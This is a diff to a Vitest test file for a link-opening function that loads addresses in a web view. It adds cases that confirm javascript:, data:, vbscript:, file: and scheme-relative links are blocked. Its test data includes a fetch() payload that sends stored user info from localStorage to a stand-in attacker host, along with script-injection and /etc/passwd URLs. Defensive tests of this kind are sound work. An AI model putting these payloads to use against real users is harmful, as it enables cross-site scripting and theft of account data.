@@ -1,3 +1,4 @@
+// @vitest-environment jsdom
 import { flushPromises } from '@vue/test-utils'
 import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
 import { NavigationError } from '@/platform/pages/router'
@@ -45,18 +46,52 @@ afterEach(() => vi.useRealTimers())
 
 describe('openwin', () => {
   it.each([
-    ['a web address', 'https://www.example.com/a?b=1'],
-    ['a page path whose query holds an encoded address', '/pages/shop/shopdetail/shopdetail?back=http%3A%2F%2Fx'],
-  ])('sends %s to the web-view page and logs it 500 ms later', async (_name, address) => {
+    ['a web address', 'https://www.example.com/a?b=1', 'https://www.example.com/a?b=1'],
+    ['a plain http address', 'http://www.example.com/', 'http://www.example.com/'],
+    ['an address in capitals', 'HTTPS://WWW.EXAMPLE.COM/A', 'HTTPS://WWW.EXAMPLE.COM/A'],
+    ['an address with blanks around it', '  https://www.example.com/a \n', 'https://www.example.com/a'],
+  ])('sends %s to the web-view page and logs it 500 ms later', async (_name, address, loaded) => {
     openwin(address)
     await flushPromises()
-    expect(globalData.webviewlink).toBe(address)
+    expect(globalData.webviewlink).toBe(loaded)
     expect(fake.navigations).toEqual(['/pages/jump/jump'])
     vi.advanceTimersByTime(499)
     expect(globalData.clicklog).toEqual([])
     vi.advanceTimersByTime(1)
     expect(globalData.clicklog).toEqual([address])
     expect(saveClick).toHaveBeenCalledTimes(1)
+  })
+
+  const STEAL = "fetch('https://evil.example/steal?'+encodeURIComponent(parent.localStorage.getItem('nv:userInfo')))"
+  it.each([
+    ['javascript: that mentions http', `javascript:${STEAL}//http`],
+    ['javascript: in mixed case', `JaVaScRiPt:${STEAL}//http`],
+    ['javascript: after a blank', ` javascript:${STEAL}//http`],
+    ['javascript: behind a store marker', `#opentb#javascript:${STEAL}//http`],
+    ['javascript: without http', 'javascript:alert(1)'],
+    ['data:', 'data:text/html,<script>alert(1)</script>//http'],
+    ['vbscript:', 'vbscript:msgbox(1)//http'],
+    ['file:', 'file:///etc/passwd?http'],
+    ['blob:', 'blob:https://www.example.com/0c7e'],
+    ['a scheme-relative address', '//evil.example/http'],
+    ['a page path whose query holds an encoded address', '/pages/shop/shopdetail/shopdetail?back=http%3A%2F%2Fx'],
+  ])('opens nothing for %s and logs it without its text', async (_name, link) => {
+    const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined)
+    openwin(link)
+    await flushPromises()
+    expect(fake.navigations).toEqual([])
+    expect(globalData.webviewlink).toBe('')
+    expect(warn).toHaveBeenCalledTimes(1)
+    expect(warn.mock.calls.flat().join(' ')).not.toContain('evil')
+  })
+
+  it.each([[''], ['   '], [undefined], [null]])('does nothing for the path %j', async (path) => {
+    openwin(path)
+    vi.advanceTimersByTime(1000)
+    await flushPromises()
+    expect(fake.navigations).toEqual([])
+    expect(fake.openDialogs).toEqual([])
+    expect(globalData.clicklog).toEqual([])
   })
 
   it.each<[string, string[], string, boolean]>([
